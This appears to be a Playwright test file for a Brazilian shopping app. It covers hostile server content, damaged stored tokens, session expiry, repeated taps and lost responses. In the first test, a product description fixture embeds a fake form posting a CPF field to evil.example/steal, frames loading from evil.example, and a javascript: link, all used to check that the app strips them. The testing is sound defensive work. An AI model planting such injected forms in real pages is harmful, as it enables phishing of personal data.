/*
 * Gives the app bad input at its borders and reads the outcome from several sides: the screen,
 * localStorage, the sandbox's request log and a fresh read of its data. fault alters answers in
 * the sandbox, while page.route alters them in the browser. recorded then shows which writes
 * arrived, and retail asks the server with the token the app has stored. Faults are set after the
 * preparing steps, just before the action they are meant for, because they last for a limited
 * number of requests.
 */
import type { APIRequestContext, Locator, Page } from "@playwright/test";
import {
  expect,
  expectAccessible,
  recordedRequests,
  SANDBOX_CONTROL,
  test,
  watchViolations,
} from "./src/fixtures.ts";
import { openCartWithJeans, openProduct, signInAsAna } from "./src/product-steps.ts";
import { BRUNO, openedWindows, recordOpenedWindows, signedInAs } from "./src/session.ts";

// Hostile server content, damaged storage, an expired session, bursts of taps and lost answers.

test.use({
  allowedConsoleErrors: [
    /Failed to load resource: (the server responded with a status of 401|net::ERR_[A-Z_]+)/,
  ],
});

const RETAIL_API = "http://127.0.0.1:4010/api/kemtra";

async function fault(request: APIRequestContext, data: Record<string, unknown>): Promise<void> {
  // The 201 confirms that the sandbox took the rule. Without it a test could run against normal
  // answers and pass without testing anything.
  const response = await request.post(`${SANDBOX_CONTROL}/faults`, { data });
  expect(response.status()).toBe(201);
}

/**
 * Returns one body per matching request, so the length counts the requests. The pattern is tested
 * against the URL with its query: /address\? matches the write to address but not a call to
 * addresses.
 */
async function recorded(request: APIRequestContext, method: string, path: RegExp): Promise<unknown[]> {
  const all = await recordedRequests(request);
  return all.filter((entry) => entry.method === method && path.test(entry.url)).map((entry) => entry.body);
}

function stored(page: Page, key: string): Promise<string | null> {
  return page.evaluate((name) => localStorage.getItem(`vivazuvud.${name}`), key);
}

/** What the sandbox answers the signed-in app for a retail path. */
async function retail(page: Page, request: APIRequestContext, path: string): Promise<unknown> {
  // The token comes from the page at this moment, so the request acts as the user signed in there;
  // the page must have signed in first.
  const entry = JSON.parse((await stored(page, "@token")) ?? "{}") as { v?: string };
  const answer = await request.get(`${RETAIL_API}${path}`, {
    headers: { authorization: `Bearer ${entry.v}` },
  });
  expect(answer.ok()).toBe(true);
  return answer.json();
}

/** The texts end within the phone's width, and the page they are on does not scroll sideways. */
async function expectWithinWidth(page: Page, texts: Locator[]): Promise<void> {
  const width = page.viewportSize()!.width;
  for (const text of texts) {
    const box = (await text.boundingBox())!;
    // One pixel is allowed for fractional layout: at a width of 390, a right edge at 391 passes
    // and one at 391.5 fails.
    expect(box.x + box.width).toBeLessThanOrEqual(width + 1);
    const sideways = await text.evaluate((element) => {
      // Walks from the text's parent up to the root and stops at the first ancestor whose content
      // is over a pixel wider than itself. Ancestors with hidden overflow are passed over, since a
      // user cannot scroll them. Returning the tag and class lets a failed assertion name the
      // element.
      for (let node = element.parentElement; node; node = node.parentElement) {
        if (node.scrollWidth > node.clientWidth + 1 && getComputedStyle(node).overflowX !== "hidden") {
          return `${node.tagName}.${node.className}`;
        }
      }
      return null;
    });
    expect(sideways).toBeNull();
  }
}

/** From the cart's review, the address picker's form for a new address, filled by its postal code. */
async function fillNewAddress(page: Page): Promise<void> {
  await openCartWithJeans(page);
  await page
    .locator("main")
    .getByRole("button", { name: /Continuar/ })
    .tap();
  await page.getByRole("button", { name: /^Endereço de Entrega/ }).tap();
  await page.getByRole("button", { name: "Adicionar novo endereço" }).tap();
  await page.getByRole("textbox", { name: "CEP" }).fill("01310100");
  // The street comes from the postal code lookup, so the form is not ready to save until it has
  // appeared.
  await expect(page.getByRole("textbox", { name: "Endereço" })).toHaveValue("Avenida Paulista");
  await page.getByRole("textbox", { name: "Nº" }).fill("1000");
}

/** Answers the product's page with some fields replaced, as a hostile or careless server might. */
async function serveProductWith(page: Page, id: string, fields: Record<string, string>): Promise<void> {
  // The trailing * lets a query string follow the id, but not a further path segment.
  await page.route(`${RETAIL_API}/products/${id}*`, async (route) => {
    const response = await route.fetch();
    const body = (await response.json()) as Record<string, unknown>;
    // Searches the whole answer, arrays included, because Object.values lists their items too.
    // Only an object with both this id and a description is changed, so a mere reference to the
    // product by id stays as it was.
    const replace = (value: unknown): void => {
      if (typeof value !== "object" || value === null) return;
      const record = value as Record<string, unknown>;
      if (record.id === id && "description" in record) Object.assign(record, fields);
      else Object.values(record).forEach(replace);
    };
    replace(body);
    // Passing the fetched response keeps its status and headers; only the body is replaced.
    await route.fulfill({ response, json: body });
  });
}

test("a product description with a form, fields and a frame shows its text only; its link opens outside", async ({
  page,
}) => {
  const violations = await watchViolations(page);
  await recordOpenedWindows(page);
  // 100,000 letters with no place to break: the layout must split the word or cut it off, or the
  // page grows wider.
  const longWord = "X".repeat(100_000);
  await serveProductWith(page, "la-01", {
    name: `Vestido ${longWord}`,
    description:
      '<p>Tecido <b>leve</b>.</p><form action="https://evil.example/steal" method="post">Confirme seu CPF ' +
      '<input name="cpf" aria-label="CPF"><select aria-label="UF"><option>SP</option></select>' +
      '<textarea aria-label="Obs"></textarea><button type="submit">Enviar</button></form>' +
      '<iframe title="x" src="https://evil.example/frame"></iframe><object data="https://evil.example/x"></object>' +
      `<p>${longWord}</p><a href="https://linhaazul.example/medidas">Tabela de medidas</a> ` +
      '<a href="javascript:alert(1)">Truque</a>',
  });
  await signInAsAna(page);
  await openProduct(page, "la-01");
  const description = page.getByTestId("description");
  await expect(description.getByText("leve")).toBeVisible({ timeout: 10_000 });
  await expect(description.getByText(/Confirme seu CPF/)).toBeVisible();
  await expect(description.locator("form, input, select, textarea, button, iframe, object")).toHaveCount(0);

  // Long texts wrap or end in an ellipsis; nothing widens the page.
  await expectWithinWidth(page, [page.getByRole("heading", { name: /^VESTIDO X+$/ }), description]);
  await expectAccessible(page);

  // Kept to show after both taps that neither link moved the app itself to another page.
  const appUrl = page.url();
  await description.getByRole("link", { name: "Tabela de medidas" }).tap();
  await expect.poll(() => openedWindows(page)).toEqual(["https://linhaazul.example/medidas"]);
  await description.getByText("Truque").tap();
  // A tap that must do nothing gives no sign to wait for, so a fixed pause lets a late window show
  // up before the list is read again.
  await page.waitForTimeout(200);
  expect(await openedWindows(page)).toEqual(["https://linhaazul.example/medidas"]);
  expect(page.url()).toBe(appUrl);
  expect(await violations()).toEqual([]);
});

test("a stored token of the wrong type reads as signed out and is dropped", async ({ page }) => {
  const violations = await watchViolations(page);
  await page.addInitScript(() => {
    // Init scripts run on every load, but sessionStorage survives a reload. The mark makes the
    // damage happen once; otherwise the reload below would plant the bad token again and could not
    // show that its removal lasts.
    if (sessionStorage.getItem("e2e-damaged") !== null) return;
    sessionStorage.setItem("e2e-damaged", "1");
    localStorage.setItem("vivazuvud.@token", JSON.stringify({ t: "int", v: 5 }));
  });
  await page.goto("/");
  await page.getByRole("tab", { name: "perfil" }).tap();
  await expect(page.getByRole("textbox", { name: "Seu melhor celular" })).toBeVisible();
  expect(await stored(page, "@token")).toBeNull();
  await page.reload();
  await page.getByRole("tab", { name: "pedidos" }).tap();
  await expect(page.getByRole("textbox", { name: "Seu melhor celular" })).toBeVisible();
  expect(await violations()).toEqual([]);
});

test("a 401 on a signed-in request ends the session as Sair does, without a toast", async ({
  page,
  request,
}) => {
  const violations = await watchViolations(page);
  await signedInAs(page, request, BRUNO);
  await page.addInitScript(() => {
    // Written once only, as above: a later load would otherwise restore the document after the
    // sign-out had emptied it.
    if (sessionStorage.getItem("e2e-document") !== null) return;
    sessionStorage.setItem("e2e-document", "1");
    localStorage.setItem("vivazuvud.@user_document", JSON.stringify({ t: "string", v: "11222333000181" }));
  });
  await page.goto("/");
  await expect(page.getByRole("tab", { name: "home" })).toHaveAttribute("aria-selected", "true");
  // Set once the home tab is showing and limited to one GET of the orders, so that single answer
  // is what ends the session.
  await fault(request, { method: "GET", path: "/orders/bff/orders", status: 401, times: 1 });
  await page.getByRole("tab", { name: "pedidos" }).tap();

  // Back on the home tab, signed out: the tabs that need a session open sign-in.
  await expect(page.getByRole("tab", { name: "home" })).toHaveAttribute("aria-selected", "true");
  // Signing out keeps the keys and empties their values, unlike the damaged token above, whose key
  // is removed.
  const empty = JSON.stringify({ t: "string", v: "" });
  // Only the token is polled. The other two are read straight afterwards, so they must be emptied
  // by the time the token is.
  await expect.poll(() => stored(page, "@token")).toBe(empty);
  expect(await stored(page, "@user_id")).toBe(empty);
  expect(await stored(page, "@user_document")).toBe(empty);
  // A refused request must not pass for an empty order list.
  await expect(page.getByText("Nenhum pedido encontrado")).toBeHidden();
  // Toasts use the status role, as the profile test below shows, so a count of zero means that
  // none was raised.
  await expect(page.getByRole("status")).toHaveCount(0);
  await page.getByRole("tab", { name: "pedidos" }).tap();
  await expect(page.getByRole("textbox", { name: "Seu melhor celular" })).toBeVisible();
  await expectAccessible(page);
  expect(await violations()).toEqual([]);
});

test.describe("one write per tap", () => {
  test("three taps on the address form's Salvar make one address", async ({ page, request }) => {
    await fillNewAddress(page);
    // The delay keeps the first write under way for 800 ms while the other clicks arrive. A quick
    // answer could close the form first and hide a second write.
    await fault(request, { method: "POST", path: "/api/kemtra/address", delayMs: 800, times: 1 });
    const save = page.getByRole("button", { name: "Salvar" });
    // dispatchEvent skips the checks that tap makes, such as waiting for the button to be enabled,
    // so the second and third clicks are not held back.
    for (let i = 0; i < 3; i++) await save.dispatchEvent("click");
    await expect(page.getByRole("button", { name: /^Endereço de Entrega/ })).toContainText(
      "Avenida Paulista, 1000",
      { timeout: 10_000 },
    );
    expect(await recorded(request, "POST", /^\/api\/kemtra\/address\?/)).toHaveLength(1);
    // The log shows what was sent and this list what was kept; both have to show a single address.
    const list = (await retail(page, request, "/addresses?v=1.1")) as { response: { address: string }[] };
    expect(list.response.filter((address) => address.address === "Avenida Paulista")).toHaveLength(1);
  });

  test("three taps on the profile form's Salvar send one save", async ({ page, request }) => {
    await signedInAs(page, request, BRUNO);
    await page.goto("/");
    await page.getByRole("tab", { name: "perfil" }).tap();
    await page.getByRole("button", { name: "Meus dados" }).tap();
    const name = page.getByRole("textbox", { name: "Nome", exact: true });
    // A filled name shows that the loaded data has reached the form, so it will not replace what
    // is typed next.
    await expect(name).not.toHaveValue("");
    await name.fill("Bruno Lima");
    // Dispatched clicks do not move the focus, so this takes it off Nome first and the field gets
    // its blur before the save.
    await page.getByRole("textbox", { name: "Celular", exact: true }).focus();
    await fault(request, { method: "PUT", path: "/api/kemtra/domains/*", delayMs: 800, times: 1 });
    const save = page.getByRole("button", { name: "Salvar" });
    for (let i = 0; i < 3; i++) await save.dispatchEvent("click");
    await expect(page.getByRole("status").filter({ hasText: "Atualizado com sucesso" })).toBeVisible({
      timeout: 10_000,
    });
    expect(await recorded(request, "PUT", /^\/api\/kemtra\/domains\//)).toHaveLength(1);
    await expect(name).toHaveValue("Bruno Lima");
    // The name is also read back from the server, since the form alone would show the typed text
    // even if nothing had been stored.
    const userId = JSON.parse((await stored(page, "@user_id")) ?? "{}") as { v: string };
    expect(await retail(page, request, `/users/${userId.v}`)).toMatchObject({
      response: { name: "Bruno Lima" },
    });
  });

  test("three taps on the consent sheet's Confirmar send one follow and count one consent", async ({
    page,
    request,
  }) => {
    await signedInAs(page, request, BRUNO);
    await page.goto("/");
    await page.getByRole("tab", { name: "marcas" }).tap();
    const brands = page.getByRole("tabpanel", { name: "marcas", includeHidden: true });
    const row = brands
      .getByRole("listitem")
      .filter({ has: page.getByRole("button", { name: "Linha Azul", exact: true }) });
    await row.getByRole("button", { name: "Seguir" }).tap();
    await fault(request, { method: "PATCH", path: "/appshop/v1/store/*", delayMs: 800, times: 1 });
    const confirm = page.getByRole("dialog").getByRole("button", { name: "Confirmar" });
    await expect(confirm).toBeVisible();
    // Three taps before the sheet has gone.
    await confirm.evaluate((button: HTMLElement) => {
      // All three clicks run in a single call inside the page, so no round trip between them gives
      // the sheet time to go.
      for (let i = 0; i < 3; i++) button.click();
    });
    await expect(row.getByRole("button", { name: /Seguindo|Solicitado/ })).toBeVisible({ timeout: 10_000 });
    expect(await recorded(request, "PATCH", /^\/appshop\/v1\/store\/.*\/follow/)).toHaveLength(1);
    // The counter's key ends in the user's id. Counting each tap would leave 3 there instead of 1.
    const userId = JSON.parse((await stored(page, "@user_id")) ?? "{}") as { v: string };
    expect(await stored(page, `@show_follow_modal_quantity:${userId.v}`)).toBe(
      JSON.stringify({ t: "int", v: 1 }),
    );
  });
});

test("a new address whose answer was lost is found in the re-read list, and no second one is made", async ({
  page,
  request,
}) => {
  await fillNewAddress(page);
  // The server keeps the address, and its answer is lost on the way back. (The sandbox's own
  // dropped connection is not used here: Chromium sends a POST again by itself when a reused
  // connection closes without an answer.)
  await page.route(
    /\/api\/kemtra\/address\?/,
    async (route) => {
      if (route.request().method() !== "POST") return route.fallback();
      // This must finish before the abort: it delivers the write to the sandbox, and only then
      // does the page see a broken connection. Aborting first would leave no address to find.
      await route.fetch();
      return route.abort("connectionreset");
    },
    { times: 1 },
  );
  await page.getByRole("button", { name: "Salvar" }).tap();

  // The address the server kept becomes the cart's delivery address.
  await expect(page.getByRole("button", { name: /^Endereço de Entrega/ })).toContainText(
    "Avenida Paulista, 1000",
    { timeout: 10_000 },
  );
  // A single POST shows that the delivery address came from reading the list again, not from a
  // second attempt.
  expect(await recorded(request, "POST", /^\/api\/kemtra\/address\?/)).toHaveLength(1);
  const list = (await retail(page, request, "/addresses?v=1.1")) as { response: { address: string }[] };
  // Sorting makes the server's order irrelevant. Comparing the whole list means a duplicate would
  // fail as a third entry; Rua José Paulino does not come from this form.
  expect(list.response.map((address) => address.address).sort()).toEqual([
    "Avenida Paulista",
    "Rua José Paulino",
  ]);
});
